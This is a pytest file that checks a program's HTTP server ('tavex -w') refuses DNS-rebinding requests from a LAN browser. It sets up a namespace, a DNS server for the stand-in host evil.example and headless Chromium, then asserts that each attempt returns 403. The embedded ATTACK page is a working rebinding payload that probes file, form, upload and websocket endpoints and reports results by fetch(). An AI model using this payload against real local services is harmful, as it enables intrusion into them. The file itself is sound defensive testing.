"""DNS rebinding of `tavex -w` from the LAN. Headless Chromium runs in a
network namespace the test makes, joined to this machine by a veth pair,
and resolves evil.example through a DNS server of ours at this machine's
end of the pair. The attacker's page is loaded from evil.example on the
port the program will use; then the attacker's server goes, the program
takes the port and the page, now same-origin to it, tries every kind of
endpoint. From off loopback it must read, run and change nothing, while the
program's address and listed names still reach it."""
import os
import random
import signal
import subprocess
import sys
import threading

import pytest

import headless
from crowd import Program, Site
from dnsserver import A, DnsServer
from namespaces import need_network_namespaces
from tavexrun import free_port, wait_until

# Retries until the program (not the attacker's server, which answers 404)
# answers on the page's own origin, then uses every endpoint.
ATTACK = """<!doctype html>
<html><body><script>
const report = (k, v) => fetch('http://%(report)s/r?' + new URLSearchParams({k: k, v: v}),
                               {mode: 'no-cors'}).catch(() => {});
const pause = (ms) => new Promise((done) => setTimeout(done, ms));
const form = {'Content-Type': 'application/x-www-form-urlencoded'};
async function text(r) { try { return (await r.text()).slice(0, 12); } catch (e) { return 'unread'; } }
async function program() {
  for (let i = 0; i < 3000; i++) {
    try { const r = await fetch('/index.html', {cache: 'no-store'}); if (r.status !== 404) return r; } catch (e) {}
    await pause(100);
  }
  return null;
}
function websocketReads(path) {
  return new Promise((done) => {
    let opened = false, n = 0, over = false;
    const end = () => { if (!over) { over = true; done((opened ? 'open ' : 'refused ') + n); } };
    let ws;
    try { ws = new WebSocket('ws://' + location.host + path); } catch (e) { end(); return; }
    ws.binaryType = 'arraybuffer';
    ws.onopen = () => { opened = true; ws.send('d'); };
    ws.onmessage = () => { n++; ws.send('d'); };
    ws.onclose = end;
    ws.onerror = end;
    setTimeout(end, 3000);
  });
}
async function attack() {
  const r = await program();
  if (!r) { report('result', 'no answer'); return; }
  const out = ['static ' + r.status + ' ' + await text(r)];
  const step = (line) => { out.push(line); report('so far', out.join('|')); };
  let p = await fetch('/page?x=1', {cache: 'no-store'});
  step('page ' + p.status + ' ' + await text(p));
  p = await fetch('/wf', {method: 'POST', headers: form, body: 'minDB=-190&maxDB=9'});
  step('colours ' + p.status);
  p = await fetch('/api/endpoints', {cache: 'no-store'});
  step('catalogue ' + p.status);
  p = await fetch('/up', {method: 'PUT', body: new Uint8Array(64)});
  step('upload ' + p.status);
  out.push('ws ' + await websocketReads('/ws'));
  report('result', out.join('|'));
}
report('loaded', location.host);
attack();
</script></body></html>
"""

REFUSED = "Forbidden: t"
EXPECTED = "|".join(["static 403 " + REFUSED, "page 403 " + REFUSED, "colours 403", "catalogue 403", "upload 403",
                     "ws refused 0"])


def run(*args):
    return subprocess.run(list(args), capture_output=True, text=True, timeout=30)


class Lan:
    """A network namespace joined to this machine by a veth pair on a /24 of
    10.0.0.0/8 that no address here uses: self.host is this machine's end,
    self.peer the namespace's. Skips the test where namespaces cannot be
    made."""

    def __init__(self):
        need_network_namespaces()
        tag = os.getpid() % 100000
        self.ns, self.link, self.peer_link = "tvx-lan-%d" % tag, "tvxh%d" % tag, "tvxn%d" % tag
        used = run("ip", "-4", "addr").stdout + run("ip", "-4", "route").stdout
        for _ in range(100):
            net = "10.%d.%d" % (random.randint(64, 250), random.randint(1, 250))
            if net + "." not in used:
                break
        self.host, self.peer = net + ".1", net + ".2"
        made = run("ip", "netns", "add", self.ns)
        if made.returncode != 0:
            pytest.skip("no network namespace here: " + made.stderr.strip()[:200])
        try:
            for cmd in (["ip", "link", "add", self.link, "type", "veth", "peer", "name", self.peer_link, "netns",
                         self.ns],
                        ["ip", "addr", "add", self.host + "/24", "dev", self.link],
                        ["ip", "link", "set", self.link, "up"],
                        ["ip", "-n", self.ns, "addr", "add", self.peer + "/24", "dev", self.peer_link],
                        ["ip", "-n", self.ns, "link", "set", self.peer_link, "up"],
                        ["ip", "-n", self.ns, "link", "set", "lo", "up"]):
                r = run(*cmd)
                assert r.returncode == 0, (cmd, r.stderr)
        except BaseException:
            self.close()
            raise

    def exec_prefix(self):
        return ["ip", "netns", "exec", self.ns]

    def close(self):
        run("ip", "link", "del", self.link)
        run("ip", "netns", "del", self.ns)


@pytest.fixture
def lan():
    n = Lan()
    yield n
    n.close()


def chromium_in(lan, profile, resolv, url):
    """Headless Chromium in the namespace, reading resolv as its
    /etc/resolv.conf; in a process group of its own."""
    prefix = headless.private_resolv_conf(resolv)
    args = ["/usr/bin/chromium", "--headless=new", "--no-sandbox", "--disable-gpu", "--disable-dev-shm-usage",
            "--disable-quic", "--no-first-run", "--disable-background-networking", "--disable-component-update",
            "--disable-sync", "--user-data-dir=%s" % profile, url]
    return subprocess.Popen(lan.exec_prefix() + prefix + args, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL,
                            start_new_session=True)


def end_group(proc):
    try:
        os.killpg(proc.pid, signal.SIGKILL)
    except ProcessLookupError:
        pass
    proc.wait(10)


def test_a_name_rebound_for_a_browser_on_the_lan_reads_and_runs_nothing(tmp_path, lan):
    try:
        dns = DnsServer("evil.example", lan.host, hosts=[lan.host])
    except OSError as e:
        pytest.skip("no DNS server of ours on port 53 of %s: %s" % (lan.host, e))
    resolv = tmp_path / "resolv.conf"
    resolv.write_text("nameserver %s\noptions timeout:2 attempts:3\n" % lan.host)
    web, report_port = free_port(), free_port()
    site = tmp_path / "site"
    site.mkdir()
    (site / "attack.html").write_text(ATTACK % {"report": "%s:%d" % (lan.host, report_port)})
    reports, lock = {}, threading.Lock()

    def record(k, v):
        with lock:
            reports[k] = v

    def got(k):
        with lock:
            return reports.get(k)

    reporter = Site(lan.host, report_port, record=record)
    attacker = Site(lan.host, web, site)
    browser, prog = None, None
    try:
        browser = chromium_in(lan, tmp_path / "profile", resolv, "http://evil.example:%d/attack.html" % web)
        assert wait_until(lambda: got("loaded"), 60), reports
        assert got("loaded") == "evil.example:%d" % web
        assert dns.asked(A, lan.host) >= 1, dns.queries
        attacker.close()
        prog = Program(tmp_path / "prog", port=web, conf="[http_server]\nallowed_hosts = radio.lan\n")
        assert wait_until(lambda: got("result"), 90), (reports, prog.lines[-20:])
        assert got("result") == EXPECTED
        assert prog.saw("HTTP server on port %d: refused a request for host [evil.example:%d]" % (web, web))

        # The program's own names from the namespace: its address, localhost
        # (with the root's dot too) and a listed name pass; others do not.
        probe = ("import http.client, sys\n"
                 "for host in sys.argv[3:]:\n"
                 "    c = http.client.HTTPConnection(sys.argv[1], int(sys.argv[2]), timeout=10)\n"
                 "    c.request('GET', '/index.html', headers={'Host': host})\n"
                 "    print(host, c.getresponse().status)\n")
        cases = [("%s:%d" % (lan.host, web), 200), ("localhost", 200), ("localhost.:%d" % web, 200),
                 ("Radio.LAN:%d" % web, 200), ("evil.example:%d" % web, 403), ("localhost.evil.example", 403)]
        r = subprocess.run(lan.exec_prefix() + [sys.executable, "-c", probe, lan.host, str(web)] +
                           [h for h, _ in cases], capture_output=True, text=True, timeout=60)
        assert r.stdout.split("\n")[:-1] == ["%s %d" % c for c in cases], r.stderr
    finally:
        if browser:
            end_group(browser)
        attacker.close()
        reporter.close()
        if prog:
            prog.close()
        dns.close()
